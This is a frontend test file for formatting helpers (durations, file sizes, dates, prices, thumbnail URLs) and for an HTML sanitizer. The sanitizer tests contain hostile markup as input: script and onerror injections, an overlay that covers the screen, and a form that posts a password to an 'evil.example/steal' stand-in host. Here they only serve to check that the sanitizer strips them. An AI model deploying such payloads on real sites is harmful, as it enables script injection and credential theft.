/*
 * Checks the texts, markup and paths that `CommonUtils` and `moneyFormat` give for known input.
 * Pure text formatting is covered by one table of calls and expected strings, while the cases that
 * need a spy, a rendered fragment or the local time zone have tests of their own. The HTML tests
 * render the returned element and inspect the resulting DOM. The last test compares `moneyFormat`
 * with a real `Intl.NumberFormat` over awkward values and checks that none was built on the way.
 */
import { render } from '@testing-library/react';
import { Log } from '../platform/log';
import { CommonUtils } from './common_utils';
import { moneyFormat } from './extensions';

const U = CommonUtils;

// Units differ between the clocks: `formatDuration` takes milliseconds, `second2MS` and
// `formatSeconds` take seconds. 3725 s is 1 h 2 min 5 s, and `second2MS` shows only '02:05'. Sizes
// move to the next unit at a tenth of it: 102 / 1024 is 0.0996 and stays in B, 103 / 1024 is
// 0.1006 and becomes '0.10  KB'. Decimals are cut, not rounded: 104857 / 1024 is 102.399 and gives
// '102.39', 500 / 1024 is 0.488 and gives '0.48'. The two spaces before the unit are part of the
// expected text.
test.each([
  // durations and clocks
  ['second2MS 0', () => U.second2MS(0), '00:00'],
  ['second2MS -5', () => U.second2MS(-5), '00:00'],
  ['second2MS 59', () => U.second2MS(59), '00:59'],
  ['second2MS 3600 drops the hour', () => U.second2MS(3600), '00:00'],
  ['second2MS 3661', () => U.second2MS(3661), '01:01'],
  ['second2MS 3725', () => U.second2MS(3725), '02:05'],
  ['zeroFill 9', () => U.zeroFill(9), '09'],
  ['zeroFill 10', () => U.zeroFill(10), '10'],
  ['formatDuration 0', () => U.formatDuration(0), '00:00'],
  ['formatDuration 65 s', () => U.formatDuration(65_000), '01:05'],
  ['formatDuration 1 h', () => U.formatDuration(3_600_000), '01:00:00'],
  ['formatDuration 3725 s', () => U.formatDuration(3_725_000), '01:02:05'],
  ['formatDuration 100 h', () => U.formatDuration(360_000_000), '100:00:00'],
  ['formatSeconds 0', () => U.formatSeconds(0), ''],
  ['formatSeconds 1', () => U.formatSeconds(1), '00:00:01'],
  ['formatSeconds 65', () => U.formatSeconds(65), '00:01:05'],
  ['formatSeconds 36000', () => U.formatSeconds(36_000), '10:00:00'],
  // sizes
  ['getFilePrintSize 0', () => U.getFilePrintSize(0), '0  B'],
  ['getFilePrintSize 57', () => U.getFilePrintSize(57), '57  B'],
  ['getFilePrintSize 102', () => U.getFilePrintSize(102), '102  B'],
  ['getFilePrintSize 103', () => U.getFilePrintSize(103), '0.10  KB'],
  ['getFilePrintSize 500', () => U.getFilePrintSize(500), '0.48  KB'],
  ['getFilePrintSize 1024', () => U.getFilePrintSize(1024), '1.0  KB'],
  ['getFilePrintSize 1536', () => U.getFilePrintSize(1536), '1.5  KB'],
  ['getFilePrintSize 2048', () => U.getFilePrintSize(2048), '2.0  KB'],
  ['getFilePrintSize 104857', () => U.getFilePrintSize(104_857), '102.39  KB'],
  ['getFilePrintSize 104858', () => U.getFilePrintSize(104_858), '0.10  MB'],
  ['getFilePrintSize 1500000', () => U.getFilePrintSize(1_500_000), '1.43  MB'],
  // numbers and prices
  ['formatDouble 3.0', () => U.formatDouble(3.0), '3'],
  ['formatDouble 3.25', () => U.formatDouble(3.25), '3.25'],
  ['formatDouble 199', () => U.formatDouble(199), '199'],
  ['formatDouble -3.5', () => U.formatDouble(-3.5), '-3.5'],
  ['moneyFormat 99.0', () => moneyFormat(99.0), '99'],
  ['moneyFormat 99.9', () => moneyFormat(99.9), '99.9'],
  ['moneyFormat 1234.5 has no grouping', () => moneyFormat(1234.5), '1234.5'],
  ['moneyFormat 12.346', () => moneyFormat(12.346), '12.35'],
  ['moneyFormat 123456.78', () => moneyFormat(123456.78), '123456.78'],
  ['moneyFormat 0', () => moneyFormat(0), '0'],
  // thumbnails
  ['handleImageUrl none', () => U.handleImageUrl(null), ''],
  ['handleImageUrl empty', () => U.handleImageUrl(''), ''],
  [
    'handleImageUrl plain',
    () => U.handleImageUrl('https://cos.example/a.png'),
    'https://cos.example/a.png?imageMogr2/thumbnail/200x',
  ],
  [
    'handleImageUrl with a query',
    () => U.handleImageUrl('https://cos.example/a.png?sign=1'),
    'https://cos.example/a.png?sign=1&imageMogr2/thumbnail/200x',
  ],
  [
    'handleImageUrl already processed',
    () => U.handleImageUrl('https://cos.example/a.png?imageMogr2/crop/100x'),
    'https://cos.example/a.png?imageMogr2/crop/100x',
  ],
  [
    'handleImageUrl with a fragment',
    () => U.handleImageUrl('https://cos.example/a.png#top'),
    'https://cos.example/a.png?imageMogr2/thumbnail/200x#top',
  ],
  // date-times as the service sends them (no zone: local time)
  ['formatDateTime', () => U.formatDateTime('2023-05-06 14:03:09'), '2023-05-06 14:03:09'],
  [
    'formatDateTime with T and fraction',
    () => U.formatDateTime('2023-05-06T04:03:09.500'),
    '2023-05-06 04:03:09',
  ],
  ['formatDateTime date only', () => U.formatDateTime('2023-12-31'), '2023-12-31 00:00:00'],
  [
    'formatDateTimeWithoutSecond',
    () => U.formatDateTimeWithoutSecond('2023-05-06 14:03:09'),
    '2023-05-06 14:03',
  ],
  ['formatTimeWithoutSecond', () => U.formatTimeWithoutSecond('2023-05-06 09:03:59'), '09:03'],
  ['formatDateTime none', () => U.formatDateTime(undefined), ''],
])('%s', (_name, run, expected) => {
  // The row holds a function, so the call runs inside its own test and a throw fails that row
  // alone instead of the loading of the table.
  expect(run()).toBe(expected);
});

test('a date-time with a zone is shown in local time', () => {
  // Months count from zero, so 4 is May. The expected text is built from the local getters, which
  // lets the test pass in whatever time zone it runs.
  const d = new Date(Date.UTC(2023, 4, 6, 14, 3, 9));
  const pad = (n: number) => String(n).padStart(2, '0');
  const local = `${d.getFullYear()}-${pad(d.getMonth() + 1)}-${pad(d.getDate())} ${pad(d.getHours())}:${pad(d.getMinutes())}:${pad(d.getSeconds())}`;
  expect(U.formatDateTime('2023-05-06T14:03:09Z')).toBe(local);
  // 22:03:09 at +08:00 is 14:03:09 in UTC, the same instant as above, so both inputs must give the
  // same text.
  expect(U.formatDateTime('2023-05-06T22:03:09+08:00')).toBe(local);
});

test('an unreadable date-time logs one error and gives the empty text; no text logs nothing', () => {
  const log = vi.spyOn(Log, 'e').mockImplementation(() => {});
  expect(U.formatDateTime(null)).toBe('');
  expect(U.formatTimeWithoutSecond(undefined)).toBe('');
  expect(log).not.toHaveBeenCalled();
  // The last two are here because a plain `new Date(text)` in V8 accepts them; the formatter has
  // to be stricter than that.
  for (const bad of ['not a date', '12', '2023/05/06 14:03']) {
    // Cleared on each round, so the count of one belongs to this text alone.
    log.mockClear();
    expect(U.formatDateTimeWithoutSecond(bad)).toBe('');
    expect(log).toHaveBeenCalledTimes(1);
  }
});

test('boundingTextSize of the empty text is 0×0', () => {
  // With a font size of 40 given, an empty text still counts no line height.
  expect(U.boundingTextSize('', { fontSize: 40 }, 3, 200)).toEqual({ width: 0, height: 0 });
});

test('buildHtmlWidget renders the fragment without its scripts or handlers', () => {
  const { container } = render(
    U.buildHtmlWidget('<p>钢琴<b>入门</b></p><img src="x" onerror="alert(1)"><script>alert(2)</script>'),
  );
  const html = container.querySelector('.zal-html');
  // `textContent` includes the text of script elements, so the exact match also shows that
  // 'alert(2)' is gone, while the bold part keeps its place in the sentence.
  expect(html?.textContent).toBe('钢琴入门');
  expect(container.querySelector('script')).toBeNull();
  // This also proves that the picture survived: a missing `img` would give undefined, which
  // `toBeNull` refuses, whereas a missing attribute gives null.
  expect(container.querySelector('img')?.getAttribute('onerror')).toBeNull();
});

test('buildHtmlWidget keeps the text, pictures and links of a fragment but nothing that reaches the app', () => {
  const { container } = render(
    U.buildHtmlWidget(
      [
        '<style>body{display:none}</style>',
        '<svg><style>*{visibility:hidden}</style></svg>',
        '<link rel="stylesheet" href="https://evil.example/x.css">',
        '<div style="position:fixed;inset:0;z-index:9999" class="adm-mask" id="root">课程介绍</div>',
        '<form action="https://evil.example/steal"><input type="password" name="pwd"><textarea></textarea>',
        '<select><option>1</option></select><button type="submit">登录</button></form>',
        '<p><a href="https://example.com/a">详情</a><img src="https://example.com/p.jpg" alt="图"></p>',
        '<table><tr><td colspan="2">表格</td></tr></table>',
      ].join(''),
    ),
  );
  const html = container.querySelector('.zal-html') as HTMLElement;
  // One selector list, so a single survivor of any kind fails the test. Style elements matter even
  // inside an svg, since their rules apply to the whole document and would hide the app around the
  // fragment.
  expect(html.querySelector('style, link, form, input, textarea, select, option, button, svg')).toBeNull();
  // The div itself may stay, but not its attributes: a fixed position with a high z-index would
  // cover the screen, and a class or id could pick up the app's own styles.
  expect(html.querySelector('[style], [class], [id]')).toBeNull();
  expect(html.textContent).toContain('课程介绍');
  expect(html.querySelector('a')?.getAttribute('href')).toBe('https://example.com/a');
  expect(html.querySelector('img')?.getAttribute('src')).toBe('https://example.com/p.jpg');
  // Not all attributes go: `colspan`, like `href` and `src` above, has to be kept for the content
  // to read properly.
  expect(html.querySelector('td')?.getAttribute('colspan')).toBe('2');
});

test('getLocalImagePath names a file among the app support files', async () => {
  await expect(U.getLocalImagePath('startup.png')).resolves.toBe('app_support/startup.png');
});

test('moneyFormat writes what a number format with two decimals writes, without building one', async () => {
  // Built before the spy is set, so the reference itself is not counted. With no minimum of
  // decimals, 39 stays '39'.
  const reference = new Intl.NumberFormat('zh-CN', {
    useGrouping: false,
    minimumFractionDigits: 0,
    maximumFractionDigits: 2,
  });
  // loaded afresh under the spy, so a format built at load counts too
  vi.resetModules();
  // The spy must be in place before the import below, which runs the module's top-level code
  // again.
  const made = vi.spyOn(Intl, 'NumberFormat');
  const { moneyFormat: format } = await import('./extensions');
  // Half cents are the hard part: 1.005 is stored slightly below what it reads, so `toFixed(2)`
  // gives 1.00. 9.995 may carry into the whole part, -0 and -0.001 test the sign, and 1e-7 turns
  // into exponent notation as a string.
  const values = [
    0,
    -0,
    0.005,
    0.004,
    1.005,
    1.015,
    2.675,
    9.995,
    0.125,
    0.1 + 0.2,
    19.9,
    39,
    -12.5,
    -1.005,
    -0.001,
    1e-7,
    123456789012.345,
    987654321098.76,
  ];
  // The input sits beside the output so that a failure names the value that caused it.
  for (const x of values) expect([x, format(x)]).toEqual([x, reference.format(x)]);
  // Checked before the values below, which are allowed to use a real number format.
  expect(made).not.toHaveBeenCalled();
  made.mockRestore();
  // past the plain path's reach, the number format itself
  for (const x of [1e21, Number.NaN, Number.POSITIVE_INFINITY])
    expect([x, format(x)]).toEqual([x, reference.format(x)]);
});
